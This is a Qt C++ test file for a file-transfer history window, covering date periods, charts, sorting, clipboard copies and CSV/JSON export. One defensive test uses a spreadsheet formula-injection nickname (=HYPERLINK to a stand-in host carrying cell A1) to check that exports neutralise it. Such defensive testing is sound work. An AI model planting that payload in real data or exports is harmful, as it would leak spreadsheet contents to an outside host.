#include "history/calendar.h"
#include "history/history_count.h"
#include "support/small_file_system.h"
#include "support/window_fixture.h"
#include "windows/history/HistoryChart.h"
#include "windows/grid/FlexGrid.h"
#include "windows/history/frmHistory.h"
#include "windows/history/history_rows.h"

#include <QCalendarWidget>
#include <QClipboard>
#include <QFile>
#include <QApplication>
#include <QGuiApplication>
#include <QHeaderView>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLineEdit>
#include <QMenuBar>
#include <QMessageBox>
#include <QPointer>
#include <QPushButton>
#include <QScopeGuard>
#include <QProgressDialog>
#include <QStandardItemModel>
#include <QTest>
#include <QTimer>

#include <fstream>
#include <system_error>

using namespace brimwold;
using brimwold::testing::crlf_lines;
using brimwold::testing::ScriptedMainWindow;
using brimwold::testing::TempFolder;

namespace {

DayNumber day(const char* text) { return day_from_text(text).value(); }

// Transfers from the end of 2022 to 2024-06-30, the newest day, with a
// transfer on each side of the first day of the last twelve months.
void write_history_logs(const TempFolder& folder)
{
    // The first number is the file's size and the one in brackets is what was sent; the MB totals
    // add up the bracketed one. Bob's a.mp3 has 2000000 (1000000) and adds 1.00 MB to his total.
    // The comma and quotes in Cleo's file name are there for the CSV quoting test. Users are
    // listed in the order of these lines: Eve, Bob, Ann, Cleo, Dave.
    folder.write("Uploads.log",
                 crlf_lines({
                     "2023-06-30 12:00: C:\\Share\\older.iso uploaded to Eve, 4000000 (4000000), 10.00 kB/s, 0:06:40",
                     "2023-07-01 12:00: C:\\Share\\old.iso uploaded to Bob, 3000000 (3000000), 10.00 kB/s, 0:05:00",
                     "2024-01-10 10:00: C:\\Share\\a.mp3 uploaded to Ann, 2000000 (2000000), 10.00 kB/s, 0:03:20",
                     "2024-03-05 10:00: C:\\Share\\a.mp3 uploaded to Bob, 2000000 (1000000), 10.00 kB/s, 0:01:40",
                     "2024-06-01 10:00: C:\\Share\\b.avi uploaded to Ann, 5000000 (5000000), 10.00 kB/s, 0:08:20",
                     "2024-06-25 10:00: C:\\Share\\c, \"d\".txt uploaded to Cleo, 1000000 (1000000), 10.00 kB/s, 0:01:40",
                     "2024-06-30 23:59: C:\\Share\\a.mp3 uploaded to Dave, 2000000 (2000000), 10.00 kB/s, 0:03:20",
                 }));
    // Both users here also appear in the uploads, so the downloads add figures but no new rows.
    // Bob's line is the oldest transfer of the load and sets the start of the full period.
    folder.write("Downloads.log",
                 crlf_lines({
                     "2022-12-31 08:00: D:\\y.zip downloaded from Bob, 1000000 (1000000), 10.00 kB/s, 0:01:40",
                     "2024-06-28 08:00: D:\\x.zip downloaded from Ann, 8000000 (8000000), 10.00 kB/s, 0:13:20",
                 }));
}

QStringList column(const HistoryTableModel& model, int col)
{
    // Reads the rows as they are shown, so comparing a column checks the filter and the sort order
    // along with the texts.
    QStringList texts;
    for (int r = 0; r < model.rowCount(); ++r) texts << model.data(model.index(r, col), Qt::DisplayRole).toString();
    return texts;
}

QString read_file(const QString& path)
{
    QFile file(path);
    // Returns a marker instead of an empty text, so a file that could not be opened is told apart
    // from an empty one in a failed comparison. The file is opened without the text flag, which
    // keeps the CRLF line ends the tests compare.
    if (!file.open(QIODevice::ReadOnly)) return QStringLiteral("(unreadable)");
    return QString::fromUtf8(file.readAll());
}

} // namespace

class HistoryWindowTest : public QObject {
    Q_OBJECT

    TempFolder logs_;
    // Made in init and destroyed in cleanup, so a search, sort or period set in one test does not
    // reach the next.
    std::unique_ptr<ScriptedMainWindow> main_;

    frmMain& w() { return main_->window; }
    // Null until the history window has been opened, so helpers and tests use it only after
    // openHistory or a trigger of the menu item.
    frmHistory* h() { return w().historyWindow(); }

    void choosePreset(int index)
    {
        // Setting the index from code does not emit activated, which Qt sends only for a choice
        // made by the user. The signal is therefore emitted by hand to set the period.
        h()->cboPeriod->setCurrentIndex(index);
        emit h()->cboPeriod->activated(index);
    }

    void clickRow(QTableView* table, int row)
    {
        // visualRect is in viewport coordinates, so the click goes to the viewport and not to the
        // table. The row is the shown one, after filter and sort, and has to be scrolled into
        // view.
        const QRect cell = table->visualRect(table->model()->index(row, 0));
        QTest::mouseClick(table->viewport(), Qt::LeftButton, {}, cell.center());
    }

    void clickHeader(QTableView* table, int col)
    {
        QHeaderView* header = table->horizontalHeader();
        // Aims at the middle of the section, away from its edges, where a press could begin a
        // resize instead of a sort.
        const QPoint at(header->sectionViewportPosition(col) + header->sectionSize(col) / 2, header->height() / 2);
        QTest::mouseClick(header->viewport(), Qt::LeftButton, {}, at);
    }

    void openHistory()
    {
        // The folder must be loaded first, since the menu item is disabled until then. Waiting for
        // exposure gives the tables and the chart their final layout, which later clicks are aimed
        // by.
        w().mnuHistory->trigger();
        QVERIFY(h() && h()->isVisible());
        QVERIFY(QTest::qWaitForWindowExposed(h()));
    }

private slots:
    void initTestCase()
    {
        // Set before a window is made, because the summary line prints dates in the default
        // locale: 6/30/24 is the US short form and would differ on a machine with other settings.
        QLocale::setDefault(QLocale(QLocale::English, QLocale::UnitedStates));
        write_history_logs(logs_);
    }

    void init() { main_ = std::make_unique<ScriptedMainWindow>(QString::fromStdString(logs_.path().string())); }

    void cleanup()
    {
        HistoryCount::hold_counts(false);
        main_.reset();
    }

    void theMenuItemWaitsForALoadedFolder()
    {
        const QList<QAction*> menus = w().menuBar()->actions();
        QCOMPARE(menus.indexOf(w().View->menuAction()), menus.indexOf(w().File->menuAction()) + 1);
        QCOMPARE(w().mnuHistory->text(), QString("&History..."));
        QCOMPARE(w().mnuHistory->shortcut(), QKeySequence(QStringLiteral("Ctrl+H")));
        QVERIFY(!w().mnuHistory->isEnabled());
        // Triggering from code must not get round the disabled state: no history window may exist
        // before a load.
        w().mnuHistory->trigger();
        QVERIFY(!h());

        QVERIFY(main_->show_and_generate());
        QVERIFY(w().mnuHistory->isEnabled());
        // A shortcut is delivered only to the active window, so the test waits for activation
        // before sending Ctrl+H and then gives the history window up to five seconds to appear.
        w().activateWindow();
        QVERIFY(QTest::qWaitForWindowActive(&w()));
        QTest::keyClick(&w(), Qt::Key_H, Qt::ControlModifier);
        QTRY_VERIFY_WITH_TIMEOUT(h() && h()->isVisible(), 5000);
        frmHistory* first = h();
        QCOMPARE(first->usersModel->rowCount(), 5);
        w().mnuHistory->trigger();
        QCOMPARE(h(), first); // one window, shown again
    }

    // The count runs from the load's end on a thread of its own; History
    // opened before it is done shows its progress, with Cancel, and the
    // windows keep answering meanwhile.
    void aCountNotDoneShowsProgressAndCanBeCancelled()
    {
        HistoryCount::hold_counts(true);
        w().setProgressDelay(0);
        QVERIFY(main_->show_and_generate());
        bool answered = false;
        QPointer<QProgressDialog> seen;
        QTimer::singleShot(0, &w(), [&] {
            // Whatever fails here, the wait ends: a click on Cancel.
            const auto cancel = qScopeGuard([&] {
                if (auto* dialog = w().findChild<QProgressDialog*>()) {
                    if (auto* button = dialog->findChild<QPushButton*>()) QTest::mouseClick(button, Qt::LeftButton);
                }
            });
            QTRY_VERIFY_WITH_TIMEOUT((seen = w().findChild<QProgressDialog*>()) && seen->isVisible(), 5000);
            // Meanwhile the main window answers: the user list sorts.
            w().mnSortDes_Click();
            answered = true;
            QCOMPARE(seen->labelText(), QString("Counting the transfers of every day for History..."));
        });
        w().mnuHistory->trigger();
        QVERIFY(answered);
        QVERIFY(!h());
        QTRY_VERIFY_WITH_TIMEOUT(!seen, 5000); // the dialog is gone

        // The next History counts afresh.
        HistoryCount::hold_counts(false);
        w().mnuHistory->trigger();
        QVERIFY(h() && h()->isVisible());
        QCOMPARE(h()->usersModel->rowCount(), 5);
    }

    void eachPresetCountsBackFromTheNewestTransfer()
    {
        QVERIFY(main_->show_and_generate());
        openHistory();
        struct Case {
            int preset;
            QStringList users;
            QString summary;
            QString from;
            QString to;
        };
        // Presets are counted from 2024-06-30, the newest transfer, and not from today. The date
        // fields show the bounds of the period, while the summary names the first and last
        // transfers in it: for preset 1 the fields say 2024-01-01 to 2024-12-31 and the summary
        // 1/10/24 to 6/30/24. Bob stays before Ann even where her transfer is the earlier one in
        // the period, because rows keep the order of the whole load. Preset 0 runs last so that
        // the checks after the loop start from the full period.
        const QList<Case> cases = {
            {1, {"Bob", "Ann", "Cleo", "Dave"}, "6 transfers from 1/10/24 to 6/30/24", "2024-01-01", "2024-12-31"},
            {2, {"Bob", "Ann", "Cleo", "Dave"}, "7 transfers from 7/1/23 to 6/30/24", "2023-07-01", "2024-06-30"},
            {3, {"Ann", "Cleo", "Dave"}, "4 transfers from 6/1/24 to 6/30/24", "2024-06-01", "2024-06-30"},
            {4, {"Ann", "Cleo", "Dave"}, "3 transfers from 6/25/24 to 6/30/24", "2024-06-24", "2024-06-30"},
            {0, {"Eve", "Bob", "Ann", "Cleo", "Dave"}, "9 transfers from 12/31/22 to 6/30/24", "2022-12-31", "2024-06-30"},
        };
        for (const Case& c : cases) {
            choosePreset(c.preset);
            QCOMPARE(column(*h()->usersModel, 0), c.users);
            QCOMPARE(h()->lblPeriod->text(), c.summary);
            QCOMPARE(h()->dtpFrom->date().toString(Qt::ISODate), c.from);
            QCOMPARE(h()->dtpTo->date().toString(Qt::ISODate), c.to);
        }
        QVERIFY(h()->period().is_all());

        // Dates picked by hand are a period too.
        h()->dtpFrom->setDate(QDate(2024, 3, 1));
        h()->dtpTo->setDate(QDate(2024, 6, 1));
        QCOMPARE(h()->cboPeriod->currentIndex(), frmHistory::kCustomPeriod);
        // Both ends of the period count: Ann's 5.00 MB are from 2024-06-01 itself. The totals in
        // the status line cover the period, hence 2 of 2 users and not 2 of 5, while the count of
        // lines not understood covers the whole load.
        QCOMPARE(column(*h()->usersModel, 0), QStringList({"Bob", "Ann"}));
        QCOMPARE(column(*h()->usersModel, 1), QStringList({"1.00", "5.00"}));
        QCOMPARE(h()->lblStatus->text(), QString("Showing 2 of 2 users and 2 of 2 files. 0 lines not understood in the whole load."));
    }

    void typedDatesAreTakenWholeOrMarked()
    {
        QVERIFY(main_->show_and_generate());
        openHistory();
        QLineEdit* from = h()->dtpFrom->lineEdit();
        struct Case {
            QString typed;
            QString shown; // after Enter
            bool readable;
            QString from; // the period's first day
            QStringList users;
        };
        const QList<Case> cases = {
            {"2024-03-01", "2024-03-01", true, "2024-03-01", {"Bob", "Ann", "Cleo", "Dave"}},
            {"2023-07-01", "2023-07-01", true, "2023-07-01", {"Bob", "Ann", "Cleo", "Dave"}},
            {"20240601", "2024-06-01", true, "2024-06-01", {"Ann", "Cleo", "Dave"}},
            {"2010/6/5", "2010-06-05", true, "2010-06-05", {"Eve", "Bob", "Ann", "Cleo", "Dave"}},
            // No date: kept as typed, marked, and the period stays.
            {"2024-02-31", "2024-02-31", false, "2010-06-05", {"Eve", "Bob", "Ann", "Cleo", "Dave"}},
            {"next week", "next week", false, "2010-06-05", {"Eve", "Bob", "Ann", "Cleo", "Dave"}},
            {" 2024-06-25 ", "2024-06-25", true, "2024-06-25", {"Ann", "Cleo", "Dave"}},
        };
        for (const Case& c : cases) {
            from->setFocus();
            QTest::keyClick(from, Qt::Key_A, Qt::ControlModifier);
            QTest::keyClicks(from, c.typed);
            QTest::keyClick(from, Qt::Key_Return);
            QCOMPARE(from->text(), c.shown);
            QCOMPARE(h()->dtpFrom->isReadable(), c.readable);
            QCOMPARE(from->toolTip().isEmpty(), c.readable);
            QCOMPARE(qdate_of(h()->period().first).toString(Qt::ISODate), c.from);
            QCOMPARE(column(*h()->usersModel, 0), c.users);
            QCOMPARE(h()->cboPeriod->currentIndex(), frmHistory::kCustomPeriod);
        }
        // A date typed and left by Tab is taken too; Up and Down step a day.
        QTest::keyClick(from, Qt::Key_A, Qt::ControlModifier);
        QTest::keyClicks(from, QStringLiteral("2024-06-02"));
        QTest::keyClick(from, Qt::Key_Tab);
        QCOMPARE(h()->dtpFrom->date(), QDate(2024, 6, 2));
        from->setFocus();
        QTest::keyClick(from, Qt::Key_Down);
        QCOMPARE(from->text(), QString("2024-06-01"));
        QCOMPARE(column(*h()->usersModel, 0), QStringList({"Ann", "Cleo", "Dave"}));
    }

    void theCalendarPicksADate()
    {
        QVERIFY(main_->show_and_generate());
        openHistory();
        h()->dtpTo->lineEdit()->setFocus();
        QTest::keyClick(h()->dtpTo->lineEdit(), Qt::Key_Down, Qt::AltModifier);
        QCalendarWidget* calendar = h()->dtpTo->calendar();
        QTRY_VERIFY_WITH_TIMEOUT(calendar->isVisible(), 5000);
        QCOMPARE(calendar->selectedDate(), QDate(2024, 6, 30));
        QTRY_VERIFY_WITH_TIMEOUT(calendar->isAncestorOf(QApplication::focusWidget()), 5000);
        QWidget* days = QApplication::focusWidget();
        for (int month = 0; month < 5; ++month) QTest::keyClick(days, Qt::Key_PageUp);
        QCOMPARE(calendar->selectedDate(), QDate(2024, 1, 29));
        QTest::keyClick(days, Qt::Key_Right);
        QTest::keyClick(days, Qt::Key_Right);
        QCOMPARE(calendar->selectedDate(), QDate(2024, 1, 31));
        QTest::keyClick(days, Qt::Key_Return);
        QTRY_VERIFY_WITH_TIMEOUT(!calendar->isVisible(), 5000);
        QCOMPARE(h()->dtpTo->lineEdit()->text(), QString("2024-01-31"));
        QCOMPARE(column(*h()->usersModel, 0), QStringList({"Eve", "Bob", "Ann"}));
    }

    void theTablesShowThePeriodsFigures()
    {
        QVERIFY(main_->show_and_generate());
        openHistory();
        const HistoryTableModel& users = *h()->usersModel;
        QCOMPARE(column(users, 2), QStringList({"0.00", "1.00", "8.00", "0.00", "0.00"}));
        // The ratio is MB up divided by MB down: Bob has 4.00 / 1.00 and Ann 7.00 / 8.00 = 0.875,
        // shown as 0.88. Without downloads there is nothing to divide by and the cell says N/A.
        QCOMPARE(column(users, 3), QStringList({"N/A", "4.00", "0.88", "N/A", "N/A"}));
        QCOMPARE(column(users, 4), QStringList({"1", "2", "2", "1", "1"}));
        // The first date looks at both directions: Bob's is his download of 2022-12-31, not his
        // first upload in 2023.
        QCOMPARE(column(users, 6), QStringList({"2023-06-30", "2022-12-31", "2024-01-10", "2024-06-25", "2024-06-30"}));
        QCOMPARE(users.headerData(4, Qt::Horizontal, Qt::ToolTipRole).toString(), QString("7 lines, 5 distinct files"));
        QCOMPARE(users.headerData(5, Qt::Horizontal, Qt::ToolTipRole).toString(), QString("2 lines, 2 distinct files"));
        const HistoryTableModel& files = *h()->filesModel;
        // Only uploaded files are listed, so x.zip and y.zip are absent. The three transfers of
        // a.mp3 are one row with 2.00 + 1.00 + 2.00 = 5.00 MB sent.
        QCOMPARE(column(files, 0), QStringList({"older.iso", "old.iso", "a.mp3", "b.avi", "c, \"d\".txt"}));
        QCOMPARE(column(files, 2), QStringList({"1", "1", "3", "1", "1"}));
        QCOMPARE(column(files, 3), QStringList({"1", "1", "3", "1", "1"}));
        QCOMPARE(column(files, 4), QStringList({"4.00", "3.00", "5.00", "5.00", "1.00"}));
        QCOMPARE(files.data(files.index(2, 0), Qt::ToolTipRole).toString(), QString("C:\\\\Share\\\\a.mp3"));
    }

    void searchAndSort()
    {
        QVERIFY(main_->show_and_generate());
        openHistory();
        // The search ignores case and matches anywhere in the nickname: "E" finds Cleo and Dave as
        // well as Eve, and "vE" finds the end of Eve and Dave.
        QTest::keyClicks(h()->txtUserSearch, QStringLiteral("E"));
        QCOMPARE(column(*h()->usersModel, 0), QStringList({"Eve", "Cleo", "Dave"}));
        h()->txtUserSearch->clear();
        QTest::keyClicks(h()->txtUserSearch, QStringLiteral("vE"));
        QCOMPARE(column(*h()->usersModel, 0), QStringList({"Eve", "Dave"}));
        QCOMPARE(h()->lblStatus->text(), QString("Showing 2 of 5 users and 5 of 5 files. 0 lines not understood in the whole load."));
        h()->txtUserSearch->clear();
        QCOMPARE(h()->usersModel->rowCount(), 5);

        // MB up, by the exact bytes (equal ones keep their order), then the
        // other way; texts case-folded.
        clickHeader(h()->tblUsers, 1);
        QCOMPARE(column(*h()->usersModel, 0), QStringList({"Cleo", "Dave", "Eve", "Bob", "Ann"}));
        clickHeader(h()->tblUsers, 1);
        // Eve and Bob both have 4.00 MB and keep the same order in both directions, so the
        // descending list is not simply the ascending one reversed.
        QCOMPARE(column(*h()->usersModel, 0), QStringList({"Ann", "Eve", "Bob", "Dave", "Cleo"}));
        clickHeader(h()->tblUsers, 0);
        QCOMPARE(column(*h()->usersModel, 0), QStringList({"Ann", "Bob", "Cleo", "Dave", "Eve"}));

        QTest::keyClicks(h()->txtFileSearch, QStringLiteral("ISO"));
        QCOMPARE(column(*h()->filesModel, 0), QStringList({"older.iso", "old.iso"}));
    }

    void theSelectedUserDrivesTheChart()
    {
        QVERIFY(main_->show_and_generate());
        openHistory();
        HistoryChart* chart = h()->chart;
        // 2022-12-31 to 2024-06-30 is too many days for 120 bars, not weeks.
        QCOMPARE(h()->step(), Step::week);
        // Weeks start on Monday. The first transfer, on Saturday 2022-12-31, falls in the week of
        // 2022-12-26, and the last in the week of 2024-06-24, which is 78 weeks later and so makes
        // 79 bars.
        QCOMPARE(static_cast<int>(chart->bars().size()), 79);
        QCOMPARE(chart->bars().front().day, day("2022-12-26"));

        clickRow(h()->tblUsers, 2); // Ann
        // The user is charted by id, not by row. Here both are 2, but after the sort by nickname
        // below Ann moves to row 0 and the id must still be 2.
        QCOMPARE(h()->chartUser(), std::optional<std::int64_t>(2));
        double uploaded = 0;
        for (const TransferHistory::DayTally& bar : chart->bars()) uploaded += bar.uploaded;
        QCOMPARE(uploaded, 7000000.0);
        // With a user selected the chart starts at that user's first transfer: Ann's is on
        // Wednesday 2024-01-10, in the week of Monday 2024-01-08.
        QCOMPARE(chart->bars().front().day, day("2024-01-08"));
        QVERIFY(h()->lblChartOf->text().contains("Ann"));
        // A sort keeps the user selected and charted.
        clickHeader(h()->tblUsers, 0);
        QCOMPARE(h()->tblUsers->selectionModel()->selectedRows().size(), 1);
        QCOMPARE(h()->chartUser(), std::optional<std::int64_t>(2));

        h()->tblUsers->clearSelection();
        QVERIFY(!h()->chartUser());
        QCOMPARE(static_cast<int>(chart->bars().size()), 79);

        h()->cboStep->setCurrentIndex(2);
        emit h()->cboStep->activated(2);
        // Step 2 is months: December 2022, the twelve of 2023 and six of 2024 make 19 bars, so bar
        // 18 is the last, June 2024.
        QCOMPARE(static_cast<int>(chart->bars().size()), 19);
        QCOMPARE(chart->barLabel(18), QString("Jun 2024"));
        QVERIFY(chart->barToolTip(18).contains("8.00 MB down in 1 transfers"));
    }

    void stepsOfTooManyBarsAreNotOffered()
    {
        const TempFolder distant;
        distant.write("Uploads.log", crlf_lines({
                                     "1990-01-01 12:00: a.mp3 uploaded to Ann, 1000 (1000), 1.00 kB/s, 0:00:01",
                                     "2024-01-01 12:00: b.mp3 uploaded to Ann, 1000 (1000), 1.00 kB/s, 0:00:01",
                                 }));
        distant.write("Downloads.log", "");
        main_->folder = QString::fromStdString(distant.path().string());
        QVERIFY(main_->show_and_generate());
        openHistory();
        const auto offered = [this](int step) {
            return static_cast<QStandardItemModel*>(h()->cboStep->model())->item(step)->isEnabled();
        };
        QVERIFY(!offered(0)); // 12,419 days
        QVERIFY(offered(1) && offered(2) && offered(3));
        QCOMPARE(h()->step(), Step::year);
        choosePreset(1); // this year: one day
        QVERIFY(offered(0));
        QCOMPARE(h()->step(), Step::day);
    }

    // Legend and step labels stay inside the chart, below the bars, at any font.
    void theLegendFitsAtAnyFont()
    {
        HistoryChart chart;
        chart.resize(600, 200);
        for (const int pixels : {8, 10, 13, 18, 26}) {
            QFont font = chart.font();
            font.setPixelSize(pixels);
            chart.setFont(font);
            const QRect legend = chart.legendRect();
            QVERIFY2(chart.rect().contains(legend), qPrintable(QString::number(pixels)));
            QVERIFY2(legend.height() >= QFontMetrics(font).height(), qPrintable(QString::number(pixels)));
            QVERIFY2(legend.top() > chart.barRect(0).bottom() + QFontMetrics(font).height(), qPrintable(QString::number(pixels)));
        }
    }

    // Bars stand out from the chart's background in light and dark palettes.
    void barsAreReadableOnLightAndDark()
    {
        HistoryChart chart;
        for (const QColor& base : {QColor(Qt::white), QColor(0x20, 0x20, 0x20)}) {
            QPalette palette = chart.palette();
            palette.setColor(QPalette::Base, base);
            chart.setPalette(palette);
            for (const QColor& bar : {chart.uploadColour(), chart.downloadColour()}) {
                // Lightness runs from 0 to 1. White is 1.0, so a bar there must be below 0.7; the
                // dark base is about 0.13, so a bar there must be above about 0.43.
                QVERIFY2(std::abs(bar.lightnessF() - base.lightnessF()) > 0.3, qPrintable(bar.name() + " on " + base.name()));
            }
        }
    }

    void aClickOnABarNarrowsThePeriodAndBackReturns()
    {
        QVERIFY(main_->show_and_generate());
        openHistory();
        HistoryChart* chart = h()->chart;
        const std::vector<TransferHistory::DayTally>& bars = chart->bars();
        const auto at = std::find_if(bars.begin(), bars.end(), [](const auto& bar) { return bar.day == day("2024-06-24"); });
        QVERIFY(at != bars.end());
        // The index is taken before the click, because the click narrows the period and gives the
        // chart a new set of bars.
        const int bar = static_cast<int>(at - bars.begin());
        QTest::mouseClick(chart, Qt::LeftButton, {}, chart->barRect(bar).center());
        // The clicked bar stands for a whole week, so the period runs from its Monday to its
        // Sunday, although the first transfer in it is on the 25th. Ann is listed for her download
        // on the 28th.
        QCOMPARE(h()->period(), (Period{day("2024-06-24"), day("2024-06-30")}));
        QCOMPARE(column(*h()->usersModel, 0), QStringList({"Ann", "Cleo", "Dave"}));
        QVERIFY(h()->cmdBack->isEnabled());
        // The step follows the new period: days, from the first transfer to the last.
        QCOMPARE(h()->step(), Step::day);
        QCOMPARE(static_cast<int>(chart->bars().size()), 6);
        QCOMPARE(chart->bars().front().day, day("2024-06-25"));

        QTest::mouseClick(h()->cmdBack, Qt::LeftButton);
        QVERIFY(h()->period().is_all());
        QCOMPARE(h()->usersModel->rowCount(), 5);
        QCOMPARE(h()->cboPeriod->currentIndex(), 0);
        // One click on a bar was the only step to go back from, so the button is disabled again.
        QVERIFY(!h()->cmdBack->isEnabled());
    }

    void copyAndWhoTookAFile()
    {
        QVERIFY(main_->show_and_generate());
        openHistory();
        QVERIFY(QTest::qWaitForWindowActive(h()));
        clickRow(h()->tblUsers, 1); // Bob
        // Emptied first, so that text left by an earlier copy cannot pass for the result of
        // Ctrl+C.
        QGuiApplication::clipboard()->clear();
        QTest::keyClick(h()->tblUsers, Qt::Key_C, Qt::ControlModifier);
        QTRY_COMPARE_WITH_TIMEOUT(QGuiApplication::clipboard()->text(),
                                  QString("Bob\t4.00\t1.00\t4.00\t2\t1\t2022-12-31\t2024-03-05"), 5000);
        // The shift-click extends the selection from Bob to Ann. Rows are joined with CRLF and
        // there is none after the last, so one copied row has no line end.
        QTest::mouseClick(h()->tblUsers->viewport(), Qt::LeftButton, Qt::ShiftModifier,
                          h()->tblUsers->visualRect(h()->usersModel->index(2, 0)).center());
        h()->mnuCopyUsers->trigger();
        QCOMPARE(QGuiApplication::clipboard()->text(),
                 QString("Bob\t4.00\t1.00\t4.00\t2\t1\t2022-12-31\t2024-03-05\r\nAnn\t7.00\t8.00\t0.88\t2\t1\t2024-01-10\t2024-06-28"));

        clickRow(h()->tblFiles, 2); // a.mp3
        h()->mnuWhoTookFile->trigger();
        QCOMPARE(column(*h()->usersModel, 0), QStringList({"Bob", "Ann", "Dave"}));
        QVERIFY(h()->lblUsersOfFile->isVisible());
        QTest::keyClicks(h()->txtUserSearch, QStringLiteral("a"));
        QCOMPARE(column(*h()->usersModel, 0), QStringList({"Ann", "Dave"}));
        QTest::mouseClick(h()->cmdAllUsers, Qt::LeftButton);
        // Ann and Dave are the result of the search "a" both among the takers of a.mp3 and among
        // all five users. It is the hidden label below that shows the file filter is gone.
        QCOMPARE(column(*h()->usersModel, 0), QStringList({"Ann", "Dave"})); // the search stays
        QVERIFY(!h()->lblUsersOfFile->isVisible());
    }

    void exportWritesTheShownRows()
    {
        QVERIFY(main_->show_and_generate());
        openHistory();
        const TempFolder out;
        const QString csv = QString::fromStdString((out.path() / "files.csv").string());
        // Stands in for the save dialog, which would block the test. It returns the path only for
        // the expected suggested name; for another one it returns an empty path, and reading the
        // CSV below would then fail.
        h()->setSaveChooser([&](QWidget*, const QString& suggested) {
            return suggested == QStringLiteral("files.csv") ? csv : QString();
        });
        // Every file name contains a dot, so the filter is active and yet keeps all five rows;
        // their order then comes from the sort alone, with a.mp3 before b.avi at an equal 5.00 MB.
        QTest::keyClicks(h()->txtFileSearch, QStringLiteral("."));
        clickHeader(h()->tblFiles, 4); // MB sent, ascending
        QTest::mouseClick(h()->cmdExportFiles, Qt::LeftButton);
        // The export has the full path where the table shows the bare file name. Only the field
        // with a comma and quotes is quoted, with its inner quotes doubled.
        QCOMPARE(read_file(csv), QString("File,Size MB,Transfers,Users,MB sent,Last\r\n"
                                         "\"C:\\Share\\c, \"\"d\"\".txt\",1.00,1,1,1.00,2024-06-25\r\n"
                                         "C:\\Share\\old.iso,3.00,1,1,3.00,2023-07-01\r\n"
                                         "C:\\Share\\older.iso,4.00,1,1,4.00,2023-06-30\r\n"
                                         "C:\\Share\\a.mp3,2.00,3,3,5.00,2024-06-30\r\n"
                                         "C:\\Share\\b.avi,5.00,1,1,5.00,2024-06-01\r\n"));

        QTest::keyClicks(h()->txtUserSearch, QStringLiteral("o"));
        const QString json = QString::fromStdString((out.path() / "users.json").string());
        // The extension of the path selects the format, and an empty result means success. The
        // search "o" leaves Bob and Cleo, so two rows are expected.
        QCOMPARE(h()->exportTable(*h()->usersModel, json), QString());
        QJsonParseError error{};
        const QJsonArray rows = QJsonDocument::fromJson(read_file(json).toUtf8(), &error).array();
        QCOMPARE(error.error, QJsonParseError::NoError);
        QCOMPARE(rows.size(), 2);
        QCOMPARE(rows[0][QStringLiteral("Nickname")].toString(), QString("Bob"));
        QCOMPARE(rows[0][QStringLiteral("MB up")].toDouble(), 4.0);
        QCOMPARE(rows[0][QStringLiteral("Ratio")].toDouble(), 4.0);
        QCOMPARE(rows[0][QStringLiteral("First")].toString(), QString("2022-12-31"));
        QCOMPARE(rows[1][QStringLiteral("Nickname")].toString(), QString("Cleo"));
        // Numbers are written as JSON numbers, but a ratio that does not exist stays the text N/A.
        QCOMPARE(rows[1][QStringLiteral("Ratio")].toString(), QString("N/A"));

        // A file that cannot be written leaves nothing behind and says why.
        const QString nowhere = QString::fromStdString((out.path() / "missing" / "users.csv").string());
        QVERIFY(!h()->exportTable(*h()->usersModel, nowhere).isEmpty());
        QVERIFY(!QFile::exists(nowhere));
    }

    // A peer's nickname or file name that a spreadsheet would run as a
    // formula goes out as text: in CSV exports and in every copy; numbers
    // and JSON are left as they are.
    void exportsAndCopiesNeverLetANameReadAsAFormula()
    {
        TempFolder logs;
        // The nickname starts with an equals sign and also holds quotes and a comma, so the
        // apostrophe put in front and the CSV quoting are tested together.
        logs.write("Uploads.log", crlf_lines({"2024-06-30 10:00: =1+2.avi uploaded to =HYPERLINK(\"http://x/?\"&A1,\"c\"), "
                                              "1000000 (1000000), 10.00 kB/s, 0:01:40"}));
        ScriptedMainWindow s(QString::fromStdString(logs.path().string()), {true});
        QVERIFY(s.show_and_generate());
        s.window.mnuHistory->trigger();
        frmHistory* history = s.window.historyWindow();
        QVERIFY(history);
        const TempFolder out;
        const QString users = QString::fromStdString((out.path() / "users.csv").string());
        QCOMPARE(history->exportTable(*history->usersModel, users), QString());
        // The apostrophe goes inside the CSV quotes, as part of the text. The leading line end in
        // the searched text ties the match to the start of a row, and 1.00 follows without an
        // apostrophe.
        QVERIFY2(read_file(users).contains(QStringLiteral("\r\n\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"c\"\")\",1.00,")),
                 qPrintable(read_file(users)));
        const QString files = QString::fromStdString((out.path() / "files.csv").string());
        QCOMPARE(history->exportTable(*history->filesModel, files), QString());
        QVERIFY2(read_file(files).contains(QStringLiteral("\r\n'=1+2.avi,1.00,1,1,1.00,2024-06-30\r\n")), qPrintable(read_file(files)));
        const QString json = QString::fromStdString((out.path() / "users.json").string());
        QCOMPARE(history->exportTable(*history->usersModel, json), QString());
        QCOMPARE(QJsonDocument::fromJson(read_file(json).toUtf8()).array()[0][QStringLiteral("Nickname")].toString(),
                 QString("=HYPERLINK(\"http://x/?\"&A1,\"c\")"));

        history->tblUsers->selectRow(0);
        history->mnuCopyUsers->trigger();
        QVERIFY(QGuiApplication::clipboard()->text().startsWith(QStringLiteral("'=HYPERLINK(\"http://x/?\"&A1,\"c\")\t1.00\t")));
        // The main window's grid has its own copy command, so it is checked apart from the history
        // window. Data rows start at 1 in this grid; the selection covers the first three cells of
        // the first user.
        s.window.fgUsers->setSelection(1, 0, 1, 2);
        s.window.mnuCopy->trigger();
        QCOMPARE(QGuiApplication::clipboard()->text(), QString("'=HYPERLINK(\"http://x/?\"&A1,\"c\")\t1.00\t0.00"));
    }

    // Names of 900,000 characters: the grids paint and elide their start
    // alone, and copies still take the whole name.
    void namesOfAnyLengthShowTheirStartAndCopyWhole()
    {
        const std::string name(900000, 'n');
        TempFolder logs;
        logs.write("Uploads.log", crlf_lines({"2024-06-30 10:00: a.avi uploaded to " + name
                                                  + ", 1000000 (1000000), 10.00 kB/s, 0:01:40",
                                              "2024-06-30 11:00: " + std::string(900000, 'f')
                                                  + ".avi uploaded to Bo, 2000000 (2000000), 10.00 kB/s, 0:01:40"}));
        ScriptedMainWindow s(QString::fromStdString(logs.path().string()), {true});
        QVERIFY(s.show_and_generate());
        FlexGrid* users = s.window.fgUsers;
        bool longer = false;
        const QString painted = FlexGrid::paintedText(*static_cast<const GridModel*>(users->model()), 1, 0, &longer);
        QVERIFY(longer);
        // The painted text is the first kPaintedChars characters plus the ellipsis, and the flag
        // reports that something was cut.
        QCOMPARE(painted.size(), FlexGrid::kPaintedChars + 1);
        QVERIFY(painted.endsWith(QChar(0x2026)));
        QVERIFY(!users->textFits(1, 0));
        QVERIFY(users->textFits(2, 0)); // Bo
